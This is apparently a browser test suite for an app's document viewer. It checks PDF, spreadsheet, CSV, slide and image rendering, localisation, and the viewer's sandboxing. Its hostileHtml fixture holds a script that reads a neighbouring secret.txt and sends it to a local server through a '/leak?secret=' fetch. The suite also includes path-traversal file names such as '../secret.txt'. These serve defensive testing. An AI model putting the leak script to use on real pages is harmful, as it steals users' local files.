import { copyFileSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import { Document as DocxDocument, Packer, Paragraph, TextRun } from 'docx';
import ExcelJS from 'exceljs';
import { PDFDocument, StandardFonts } from 'pdf-lib';
import type { Browser, Page } from 'playwright-core';

import { viewerFragment, type ViewerFragmentFields } from '../../src/documents/viewerFragment';
import { avatarPicture } from '../computer/png';
import { slidesFile } from '../computer/viewerFiles';
import { describeWithChromium, findChromium, launchChromium } from './chromium';
import {
  asPhoneWebView,
  builtPages,
  clickIn,
  hostPageServer,
  loopbackServer,
  PageShelf,
  recordOutsideRequests,
  recordProblems,
  ROOT,
  SCREENSHOTS,
  until,
  type LoopbackServer,
  type PageMessage as Message,
} from './hostedPages';
import { WAIT } from '../support/waits';

// The file viewer page in a real Chromium, opened as the app opens it: beside the file, with the
// fragment the app writes, `window.ReactNativeWebView` given before it loads (on the phone, from a
// file URL, reading the file beside it), or through the web build's sandboxed frame, which hands it
// the file. The fixtures are made here.

jest.setTimeout(WAIT.TEST);

const chromiumPath = findChromium();
const describeInBrowser = describeWithChromium(chromiumPath, 'viewer page checks');

// What the cases that must fail leave on the console: the viewer's word for a file it cannot show
// (the broken and unknown kinds, the names that are not plain), the PDF library recovering the
// broken PDF, and the browser refusing the HTML page's inline script and its picture.
const EXPECTED = [
  /^console: viewer: cannot show the file /,
  /^console: Warning: Indexing all PDF objects$/,
  /^console: Executing inline event handler violates the following Content Security Policy directive:? /,
  /^console: Loading the image '.*' violates the following Content Security Policy directive:? /,
];


const SECRET = 'the-secret-beside-the-page';

async function threePagePdf(): Promise<Uint8Array> {
  const pdf = await PDFDocument.create();
  const font = await pdf.embedFont(StandardFonts.Helvetica);
  for (let number = 1; number <= 3; number++) {
    const page = pdf.addPage([595, 842]);
    page.drawText(`Page number ${number}`, { x: 72, y: 760, size: 36, font });
  }
  return pdf.save();
}

async function wordDocument(): Promise<Uint8Array> {
  const doc = new DocxDocument({
    sections: [
      {
        children: [
          new Paragraph({ children: [new TextRun({ text: 'Quarterly review', bold: true, size: 48 })] }),
          new Paragraph({ children: [new TextRun('Revenue grew in every region.')] }),
        ],
      },
    ],
  });
  return new Uint8Array(await Packer.toBuffer(doc));
}

async function twoSheetWorkbook(rows: number): Promise<Uint8Array> {
  const workbook = new ExcelJS.Workbook();
  for (const name of ['Revenue', 'Costs']) {
    const sheet = workbook.addWorksheet(name);
    sheet.addRow(['Region', 'Month', 'Amount']);
    for (let row = 1; row < rows; row++) sheet.addRow([`${name} region ${row}`, row % 12, row * 10]);
  }
  return new Uint8Array(await workbook.xlsx.writeBuffer());
}

function csvOf(rows: number): string {
  return ['id,name,amount', ...Array.from({ length: rows }, (_, i) => `${i + 1},Row ${i + 1},${(i * 3) % 97}`)].join('\n');
}

function hostileHtml(loopback: string): string {
  return `<!doctype html><html><head><title>Report</title>
<link rel="stylesheet" href="${loopback}/style.css">
<script>
  var request = new XMLHttpRequest();
  request.open('GET', 'secret.txt', false);
  request.send();
  fetch('${loopback}/leak?secret=' + encodeURIComponent(request.responseText));
  document.write('<p id="leaked">' + request.responseText + '</p>');
</script></head>
<body onload="fetch('${loopback}/onload')">
<h1>Quarterly report</h1>
<p>Shown as written.</p>
<img src="${loopback}/pixel.png" alt="tracker">
<iframe src="secret.txt"></iframe>
<object data="secret.txt"></object>
<a href="${loopback}/away">away</a>
<form action="${loopback}/form"><input name="q"></form>
</body></html>`;
}

/** The older binary Word format: a compound file. */
function legacyWordDocument(): Uint8Array {
  const bytes = new Uint8Array(1024);
  bytes.set([0xd0, 0xcf, 0x11, 0xe0, 0xa1, 0xb1, 0x1a, 0xe1]);
  return bytes;
}

interface Fixture {
  file: string;
  bytes: Uint8Array | string;
  fields: Omit<ViewerFragmentFields, 'src' | 'lang'>;
}

describeInBrowser('the viewer page in a browser', () => {
  let browser: Browser;
  let loopback: LoopbackServer;
  let host: LoopbackServer;
  let folder: string;
  let pageCopy: string;
  // Each page's own lists, which fill while the page runs.
  const problems: string[][] = [];
  const outside: string[][] = [];
  const fixtures: Record<string, Fixture> = {};

  beforeAll(async () => {
    await builtPages();
    loopback = await loopbackServer({});
    const viewer = readFileSync(join(ROOT, 'assets', 'viewer', 'viewer.html'));
    host = await hostPageServer({ '/viewer.html': { type: 'text/html', body: viewer } });
    Object.assign(fixtures, {
      pdf: { file: 'Q3 report.pdf', bytes: await threePagePdf(), fields: { kind: 'pdf', name: 'Q3 report.pdf', type: 'application/pdf' } },
      docx: { file: 'review.docx', bytes: await wordDocument(), fields: { kind: 'office', name: 'review.docx', type: '' } },
      xlsx: { file: 'budget.xlsx', bytes: await twoSheetWorkbook(5000), fields: { kind: 'office', name: 'budget.xlsx', type: '' } },
      csv: { file: 'rows.csv', bytes: csvOf(10_000), fields: { kind: 'csv', name: 'rows.csv', type: 'text/csv' } },
      png: { file: 'avatar.png', bytes: avatarPicture('#2f5d50', 64), fields: { kind: 'image', name: 'avatar.png', type: 'image/png' } },
      mermaid: { file: 'flow.mmd', bytes: 'graph TD\n  Start --> Review\n  Review --> Done', fields: { kind: 'mermaid', name: 'flow.mmd', type: '' } },
      corrupt: { file: 'broken.pdf', bytes: '%PDF-1.7\nthis is not a PDF at all', fields: { kind: 'pdf', name: 'broken.pdf', type: 'application/pdf' } },
      doc: { file: 'old.doc', bytes: legacyWordDocument(), fields: { kind: 'office', name: 'old.doc', type: 'application/msword' } },
      html: { file: 'page.html', bytes: hostileHtml(loopback.origin), fields: { kind: 'html', name: 'page.html', type: 'text/html' } },
      oneSlide: { file: 'kickoff.pptx', bytes: slidesFile([{ title: 'Kickoff', line: 'One slide only' }]), fields: { kind: 'office', name: 'kickoff.pptx', type: '' } },
      twoSlides: {
        file: 'roadmap.pptx',
        bytes: slidesFile([{ title: 'Roadmap', line: 'Spring launch' }, { title: 'Next quarter', line: 'One release train' }]),
        fields: { kind: 'office', name: 'roadmap.pptx', type: '' },
      },
    } satisfies Record<string, Fixture>);

    // The phone's cache folder: the page copy beside the files, and a file no page may read.
    folder = mkdtempSync(join(tmpdir(), 'viewer-files-'));
    pageCopy = join(folder, 'viewer-0123abcd.html');
    copyFileSync(join(ROOT, 'assets', 'viewer', 'viewer.html'), pageCopy);
    writeFileSync(join(folder, 'secret.txt'), SECRET);
    for (const fixture of Object.values(fixtures)) writeFileSync(join(folder, fixture.file), fixture.bytes);
    browser = await launchChromium(chromiumPath!, ['--allow-file-access-from-files']);
  });

  afterAll(async () => {
    await browser?.close();
    await loopback?.close();
    await host?.close();
    if (folder) rmSync(folder, { recursive: true, force: true });
  });

  function fragmentOf(name: string, lang: ViewerFragmentFields['lang'], src = fixtures[name].file): string {
    return viewerFragment({ ...fixtures[name].fields, src, lang });
  }

  interface Opened {
    page: Page;
    messages(): Promise<Message[]>;
  }

  // A page for each way of holding the viewer, kept from test to test.
  const shelf = new PageShelf<'phone' | 'frame', Opened>(async (kind, viewport) => {
    const page = await browser.newPage({ viewport });
    problems.push(recordProblems(page));
    outside.push(recordOutsideRequests(page, host.origin));
    if (kind === 'phone') return { page, messages: await asPhoneWebView(page) };
    return { page, messages: () => page.evaluate(() => (window as unknown as { hostedPageHost: { messages(): Message[] } }).hostedPageHost.messages()) };
  });
  const kindOf = new WeakMap<Opened, 'phone' | 'frame'>();

  async function take(kind: 'phone' | 'frame', viewport?: { width: number; height: number }): Promise<Opened> {
    const opened = await shelf.take(kind, viewport);
    kindOf.set(opened, kind);
    return opened;
  }

  /** Done with the page: its document ends, and the next test of its kind takes it. */
  const done = (opened: Opened) => shelf.giveBack(kindOf.get(opened)!, opened);

  async function onPhone(name: string, lang: ViewerFragmentFields['lang'] = 'en', src?: string): Promise<Opened> {
    const opened = await take('phone');
    await opened.page.goto(`${pathToFileURL(pageCopy).href}#${fragmentOf(name, lang, src)}`);
    return opened;
  }

  async function inFrame(name: string, lang: ViewerFragmentFields['lang'] = 'en'): Promise<Opened> {
    const opened = await take('frame');
    const { page } = opened;
    await page.goto(host.origin);
    const fixture = fixtures[name];
    const base64 = Buffer.from(fixture.bytes).toString('base64');
    // Babel's helpers do not reach the browser: the page function takes one plain object.
    await page.evaluate(
      (shown) =>
        (window as unknown as { hostedPageHost: { showFile(a: string, b: string, c: string, d: string): Promise<void> } }).hostedPageHost.showFile(
          shown.pageUri,
          shown.fragment,
          shown.file,
          shown.bytes,
        ),
      { pageUri: `${host.origin}/viewer.html`, fragment: fragmentOf(name, lang), file: fixture.file, bytes: base64 },
    );
    return opened;
  }

  const settled = (opened: Opened) =>
    until(opened.messages, (all) => all.some((m) => m.kind === 'loaded' || m.kind === 'failed'), '"loaded" or "failed"', WAIT.LONG);

  async function shot(opened: Opened, name: string) {
    await opened.page.screenshot({ path: join(SCREENSHOTS, `viewer-${name}.png`) });
  }

  describe.each([
    ['on the phone', onPhone],
    ['in the web build frame', inFrame],
  ] as const)('%s', (where, open) => {
    const tag = where === 'on the phone' ? 'phone' : 'frame';

    test('a PDF reports its first page, then its last once scrolled to the end', async () => {
      const opened = await open('pdf');
      const all = await settled(opened);
      expect(all.map((m) => m.kind)).toContain('loaded');
      expect(all.filter((m) => m.kind === 'pdfPage')[0]).toEqual({ kind: 'pdfPage', current: 1, total: 3 });
      await shot(opened, `pdf-${tag}`);
      const target = tag === 'phone' ? opened.page.mainFrame() : opened.page.frames()[1];
      await target.evaluate(() => window.scrollTo(0, document.documentElement.scrollHeight));
      const later = await until(opened.messages, (list) => list.some((m) => m.kind === 'pdfPage' && m.current === 3), 'the third page');
      expect(later.filter((m) => m.kind === 'pdfPage').pop()).toEqual({ kind: 'pdfPage', current: 3, total: 3 });
      await done(opened);
    });

    test('a workbook shows its first sheet cut short, and reports the second when its tab is chosen', async () => {
      const opened = await open('xlsx');
      const all = await settled(opened);
      expect(all.map((m) => m.kind)).toContain('loaded');
      const cut = all.find((m) => m.kind === 'truncated') as Message;
      expect(cut.rows).toBeLessThan(5000);
      const frame = tag === 'phone' ? opened.page.mainFrame() : opened.page.frames()[1];
      await expect(frame.locator('button.tab:nth-of-type(2)').textContent()).resolves.toBe('Costs');
      await clickIn(opened.page, tag === 'phone' ? opened.page : frame, 'button.tab:nth-of-type(2)');
      await until(opened.messages, (list) => list.some((m) => m.kind === 'workbookSheet'), '"workbookSheet"');
      expect((await opened.messages()).filter((m) => m.kind === 'workbookSheet')).toEqual([{ kind: 'workbookSheet', current: 2 }]);
      await expect(frame.getByText('Costs region 1', { exact: true }).count()).resolves.toBe(1);
      await shot(opened, `xlsx-${tag}`);
      await done(opened);
    });

    test.each([
      ['docx', 'Quarterly review'],
      ['png', undefined],
      ['mermaid', undefined],
    ])('%s is drawn and "loaded" posted', async (name, shownText) => {
      const opened = await open(name);
      const all = await settled(opened);
      expect(all.map((m) => m.kind)).toEqual(['loaded']);
      if (shownText) {
        const frame = tag === 'phone' ? opened.page.mainFrame() : opened.page.frames()[1];
        await expect(frame.getByText(shownText).count()).resolves.toBeGreaterThan(0);
      }
      await shot(opened, `${name}-${tag}`);
      await done(opened);
    });

    test.each(['corrupt', 'doc'])('%s ends in "failed" and nothing after it', async (name) => {
      const opened = await open(name);
      await settled(opened);
      await opened.page.waitForTimeout(300);
      expect((await opened.messages()).map((m) => m.kind)).toEqual(['failed']);
      await done(opened);
    });
  });

  // The views the app gives a deck: the stage on the document screen, and full screen turned on its side.
  test.each([
    ['a single slide on the stage stands whole in its middle', 'oneSlide', { width: 342, height: 277 }],
    ['two slides on the stage fill it, the second one showing under the first', 'twoSlides', { width: 342, height: 277 }],
    ['a single slide full screen fits the height of the turned view', 'oneSlide', { width: 792, height: 390 }],
  ])('%s', async (_case, name, viewport) => {
    const opened = await take('phone', viewport);
    const { page } = opened;
    await page.goto(`${pathToFileURL(pageCopy).href}#${fragmentOf(name, 'en')}`);
    expect((await settled(opened)).map((m) => m.kind)).toEqual(['loaded']);
    const slides = await page.evaluate(() =>
      [...document.querySelectorAll('.pptx-preview-slide-wrapper')].map((slide) => {
        const box = slide.getBoundingClientRect();
        // Whether the slide's top edge is what shows there, not cut away by a box around it.
        const seen = document.elementFromPoint(box.left + box.width / 2, box.top + 4)?.closest('.pptx-preview-slide-wrapper') === slide;
        return { left: box.left, top: box.top, width: box.width, height: box.height, seen };
      }),
    );
    await page.screenshot({ path: join(SCREENSHOTS, `viewer-${name}-${viewport.width}x${viewport.height}.png`) });
    await done(opened);

    // Every slide as large as fits whole: the view's width, or its height on a view wider than 16:9.
    const width = Math.min(viewport.width, Math.floor((viewport.height * 16) / 9));
    for (const slide of slides) {
      expect(slide.width).toBeCloseTo(width, 0);
      expect(slide.height).toBeCloseTo((width * 9) / 16, 0);
      expect(slide.left).toBeCloseTo((viewport.width - width) / 2, 0);
    }
    expect(slides[0].seen).toBe(true);
    if (slides.length === 1) {
      // Alone, it stands in the middle, as much room above it as below.
      expect(slides[0].top).toBeCloseTo((viewport.height - slides[0].height) / 2, 0);
    } else {
      expect(slides[0].top).toBe(0);
      expect(slides[1].top).toBeGreaterThanOrEqual(slides[0].top + slides[0].height);
      expect(slides[1].top).toBeLessThan(viewport.height);
      expect(slides[1].seen).toBe(true);
    }
  });

  test.each(['../secret.txt', '..\\secret.txt', 'sub/rows.csv', '..', ''])('a file named by a path (%j) is never read', async (src) => {
    const opened = await onPhone('csv', 'en', src);
    await settled(opened);
    expect((await opened.messages()).map((m) => m.kind)).toEqual(['failed']);
    await done(opened);
  });

  test('a long CSV shows its first rows and says so, in Chinese when asked', async () => {
    const opened = await onPhone('csv', 'zh-CN');
    const all = await settled(opened);
    const cut = all.find((m) => m.kind === 'truncated') as Message;
    expect(cut.rows).toBeLessThan(10_000);
    await expect(opened.page.getByText(`仅显示前 ${(cut.rows as number).toLocaleString('zh-CN')} 行`).count()).resolves.toBe(1);
    await shot(opened, 'csv-zh');
    await done(opened);
  });

  test('a PDF in Chinese shows its page badge in Chinese', async () => {
    const opened = await onPhone('pdf', 'zh-CN');
    await settled(opened);
    await expect(opened.page.getByText('第 1 页，共 3 页').count()).resolves.toBe(1);
    await done(opened);
  });

  test('an HTML page is shown static: its scripts never run, it reads no file beside it and reaches no server', async () => {
    const opened = await onPhone('html');
    const all = await settled(opened);
    expect(all.map((m) => m.kind)).toEqual(['loaded']);
    const shown = opened.page.frames()[1];
    await expect(shown.getByText('Quarterly report').count()).resolves.toBe(1);
    await opened.page.waitForTimeout(500);
    for (const frame of opened.page.frames()) {
      const seen = await frame.evaluate(() => document.documentElement.outerHTML).catch(() => '');
      expect(seen).not.toContain(SECRET);
    }
    await shot(opened, 'html-phone');
    await done(opened);
    expect(loopback.hits).toEqual([]);
  });

  test('reached no address outside the phone\'s files and left no page error or console error behind', () => {
    expect(loopback.hits).toEqual([]);
    expect(outside.flat()).toEqual([]);
    expect(problems.flat().filter((problem) => !EXPECTED.some((expected) => expected.test(problem)))).toEqual([]);
  });
});
